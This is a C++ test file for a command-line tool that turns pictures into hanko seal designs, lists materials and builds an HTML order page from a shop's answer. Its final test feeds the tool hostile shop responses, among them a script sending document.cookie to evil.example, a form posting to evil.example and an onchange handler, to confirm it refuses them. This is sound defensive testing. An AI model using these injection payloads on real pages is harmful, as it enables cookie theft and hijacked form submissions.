// koruvan-cli import, materials and order.
#include "cp932_text.h"
#include "design_files.h"
#include "hostile_shop.h"
#include "order_page.h"
#include "seal_planes.h"
#include "temp_home.h"

#include <QFile>
#include <QPainter>
#include <QProcess>
#include <QSettings>

#include <gtest/gtest.h>

using namespace koruvan;
using koruvan::testing::HostileShop;
using koruvan::testing::testHome;

namespace {

struct CliResult
{
    int status;
    QByteArray out, err;
};

CliResult run(const QStringList &args)
{
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("KORUVAN_SHOP_HOST", "127.0.0.1:1"); // nothing listens there
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(KORUVAN_CLI), args);
    process.waitForFinished(60000);
    return {process.exitCode(), process.readAllStandardOutput(), process.readAllStandardError()};
}

QString picture()
{
    QImage image(500, 500, QImage::Format_RGB32);
    image.fill(Qt::white);
    QPainter(&image).fillRect(200, 200, 100, 100, Qt::black);
    const QString path = testHome() + "mark.png";
    image.save(path);
    return path;
}

} // namespace

TEST(CliOrder, ImportMakesADesignOfTheChosenSize)
{
    const QString out = testHome() + "design.png";
    const CliResult result = run({"import", picture(), "--size", "12", "-o", out});
    ASSERT_EQ(result.status, 0) << result.err.constData();
    SealCanvas canvas;
    ASSERT_TRUE(readDesignPicture(canvas, QImage(out)).accepted);
    EXPECT_EQ(canvas.width(), 280);
    EXPECT_TRUE(canvas.planes.BMPARY1.at(140, 195));
    EXPECT_FALSE(canvas.planes.BMPARY1.at(100, 195));

    ASSERT_EQ(run({"import", picture(), "--size", "12", "--threshold", "0", "-o", out}).status, 0);
    ASSERT_TRUE(readDesignPicture(canvas, QImage(out)).accepted);
    EXPECT_FALSE(canvas.planes.BMPARY1.at(140, 195));
}

TEST(CliOrder, BadValuesExitWithTwo)
{
    const QString out = testHome() + "x.png";
    for (const QStringList &args :
         {QStringList{"import", picture(), "--size", "11", "-o", out},
          QStringList{"import", picture(), "--size", "12", "--threshold", "70000", "-o", out},
          QStringList{"import", testHome() + "none.png", "--size", "12", "-o", out}, QStringList{"materials", "--what"},
          QStringList{"order", testHome() + "none.png", "-o", out}}) {
        const CliResult result = run(args);
        EXPECT_EQ(result.status, 2) << args.join(' ').toStdString();
        EXPECT_FALSE(result.err.isEmpty());
    }
    EXPECT_FALSE(QFile::exists(out));
}

TEST(CliOrder, MaterialsListTheBuiltInEntries)
{
    for (const QStringList &args : {QStringList{"materials"}, QStringList{"materials", "--offline"}}) {
        const CliResult result = run(args);
        ASSERT_EQ(result.status, 0) << args.join(' ').toStdString();
        const QList<QByteArray> lines = result.out.split('\n');
        ASSERT_EQ(lines.size(), 11);
        EXPECT_EQ(lines[0], "10.5mm\taka\t10.5");
        EXPECT_EQ(lines[9], "角21mm\taka\t角21");
    }
    EXPECT_EQ(run({"materials", "--fetch", "--offline"}).status, 2);
}

TEST(CliOrder, MaterialsFetchSaysWhenTheShopsListCouldNotBeFetched)
{
    HostileShop shop;
    const struct
    {
        const char *what;
        HostileShop::Answer answer;
        const char *reason; // part of the message
    } cases[] = {
        {"redirection", {302, ""}, "answered 302"},
        {"server error", {500, "busy"}, "answered 500"},
        {"oversized", {200, QByteArray(2 * 1024 * 1024 + 1, 'x')}, "more than"},
        {"no entries", {200, "<html>closed today</html>"}, "no entry"},
        {"nobody listening", {}, "could not be fetched"},
    };
    for (const auto &c : cases) {
        shop.answer("/upload/inzai2.php", c.answer);
        const QString host = QByteArray(c.what) == "nobody listening" ? QStringLiteral("127.0.0.1:1") : shop.host();
        const CliResult result = run({"materials", "--fetch", "--shop", host});
        EXPECT_EQ(result.status, 1) << c.what;
        EXPECT_TRUE(result.err.contains("price list could not be fetched")) << c.what << ": " << result.err.constData();
        EXPECT_TRUE(result.err.contains(c.reason)) << c.what << ": " << result.err.constData();
        EXPECT_TRUE(result.out.isEmpty()) << c.what;
    }
    shop.answer("/upload/inzai2.php", {200, koruvan::toCp932(QString::fromUtf8("黒水牛 12mm 4800円:kuro:12,"))});
    const CliResult fetched = run({"materials", "--fetch", "--shop", shop.host()});
    ASSERT_EQ(fetched.status, 0) << fetched.err.constData();
    EXPECT_TRUE(fetched.out.endsWith("黒水牛 12mm 4800円\tkuro\t12\n")) << fetched.out.constData();
}

TEST(CliOrder, OrderWritesThePageOfTheDesign)
{
    const QString design = testHome() + "design.png";
    ASSERT_EQ(run({"import", picture(), "--size", "角18", "-o", design}).status, 0);
    // The stand-in shop's own choice for this size, as the shop sends it.
    const QString fragment = QString::fromUtf8(
        "<p>印材 (角18mm): <select name=\"sozai\">\n<option value=\"kuro\">黒水牛 9800円</option>\n</select></p>\n"
        "<p>サイズ: <select name=\"size\"><option value=\"ka18\" selected>角18mm</option></select></p>");
    HostileShop shop;
    shop.answer("/upload/inzai2.php?size=ka18", {200, koruvan::toCp932(fragment)});
    const QString page = testHome() + "koruvan.html";
    const CliResult result = run({"order", design, "--shop", shop.host(), "-o", page});
    ASSERT_EQ(result.status, 0) << result.err.constData();
    QFile file(page);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QByteArray html = file.readAll();
    SealCanvas canvas;
    ASSERT_TRUE(readDesignPicture(canvas, QImage(design)).accepted);
    EXPECT_EQ(html, orderPage("https://" + shop.host() + "/upload/strtoimg2.php", fragment.toUtf8(), 400, 400,
                              BMPTOSTR(canvas.planes, 400, 400)));
}

TEST(CliOrder, OrderWithoutAUsableMaterialChoiceFailsAndWritesNoPage)
{
    const QString design = testHome() + "design.png";
    ASSERT_EQ(run({"import", picture(), "--size", "12", "-o", design}).status, 0);
    HostileShop shop;
    const struct
    {
        const char *what;
        HostileShop::Answer answer;
        const char *reason; // part of the message
    } cases[] = {
        {"nobody listening", {}, "could not be fetched"},
        {"redirection", {302, ""}, "answered 302"},
        {"server error", {500, "busy"}, "answered 500"},
        {"oversized", {200, QByteArray(2 * 1024 * 1024 + 1, ' ')}, "more than"},
        {"no answer in time", {200, "", true}, "did not answer"},
        {"empty", {200, ""}, "no material choice"},
        {"script", {200, "<p>印材</p><script>fetch('http://evil.example/'+document.cookie)</script>"}, "<script>"},
        {"a second form",
         {200, "<form action=\"http://evil.example/\" method=\"post\"><select name=\"sozai\">"},
         "<form>"},
        {"an event attribute", {200, "<select name=\"sozai\" onchange=\"steal()\"></select>"}, "onchange"},
        {"a forged design field",
         {200, "<select name=\"txt\"><option value=\"kkk\" selected>x</option></select>"},
         "txt"},
    };
    // The shop is given half a second to answer.
    {
        QSettings settings(testHome() + ".config/koruvan/koruvan.conf", QSettings::IniFormat);
        settings.setValue("shop/timeout", 0.5);
    }
    const QString page = testHome() + "koruvan.html";
    for (const auto &c : cases) {
        shop.answer("/upload/inzai2.php", c.answer);
        const QString host = QByteArray(c.what) == "nobody listening" ? QStringLiteral("127.0.0.1:1") : shop.host();
        const CliResult result = run({"order", design, "--shop", host, "-o", page});
        EXPECT_EQ(result.status, 1) << c.what;
        EXPECT_TRUE(result.err.contains("the order page was not written")) << c.what << ": " << result.err.constData();
        EXPECT_TRUE(result.err.contains(c.reason)) << c.what << ": " << result.err.constData();
        EXPECT_FALSE(QFile::exists(page)) << c.what;
    }
}
